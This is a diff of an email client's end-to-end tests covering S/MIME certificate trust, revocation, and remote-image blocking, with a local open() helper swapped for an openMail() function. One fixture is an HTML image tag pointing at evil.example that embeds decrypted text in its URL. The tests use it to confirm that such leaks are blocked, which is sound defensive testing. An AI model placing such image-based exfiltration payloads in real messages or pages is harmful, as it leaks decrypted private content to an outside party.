@@ -20,7 +20,7 @@ const listAddress = `crlDistributionPoints = URI:http://127.0.0.1:${(lists.addre
 const robbed = pki.person(BOB, { by: root, extensions: [listAddress] })
 const leaking = textPart('<p>Sealed words</p><img src="https://evil.example/Sealed-words">', 'text/html')
 
-const { main, shows, close } = await startAppWithMail({
+const { main, shows, openMail, close } = await startAppWithMail({
   displaySize: '1500x1000',
   mails: [
     mailFrom(BOB, pki.sign(textPart('Hello'), pki.person(BOB)), 'Homemade'),
@@ -31,13 +31,8 @@ const { main, shows, close } = await startAppWithMail({
 })
 after(close)
 
-async function open(subject: string): Promise<void> {
-  await shows(subject)
-  await main.click('option', (await main.names('option')).find(name => name.includes(subject))!)
-}
-
 test('a signer’s certificate is looked at and trusted from the trust line', async () => {
-  await open('Homemade')
+  await openMail('Homemade')
   await main.click('button', 'Signer not confirmed')
   await main.click('button', 'Show certificate')
   await shows('No trusted authority vouches for it')
@@ -49,7 +44,7 @@ test('a signer’s certificate is looked at and trusted from the trust line', as
 })
 
 test('a revocation list reaches the stored mail that is open', async () => {
-  await open('Stolen')
+  await openMail('Stolen')
   await main.sees('button', 'Signer not confirmed')
   await main.evaluate(`smimeAPI.trustedCAs.add({ pem: ${JSON.stringify(root.pem)} })`)
   await shows('signed with a key that has been revoked')
@@ -59,12 +54,12 @@ const frameAllows = (rule: string) =>
   main.until(`document.querySelector('iframe')?.contentDocument?.head?.innerHTML.includes('${rule}')`)
 
 test('no picture carries decrypted text out, not even of a sender whose pictures are always shown', async () => {
-  await open('Plain')
+  await openMail('Plain')
   await main.click('button', 'Always from this sender')
   await frameAllows('img-src data: https:')
   await main.evaluate(`emailAPI.loadMailAccountsFromDB().then(([{ id }]) =>
     smimeAPI.importPKCS12({ mail_account_id: id, fileData: '${pki.pkcs12(alice, 'x')}', password: 'x' }))`)
-  await open('Leaking')
+  await openMail('Leaking')
   await shows('Remote images stay blocked in an encrypt')
   assert.ok((await main.frameTexts()).join().includes('Sealed words'))
   assert.ok(!(await main.names('button')).includes('Show images'))
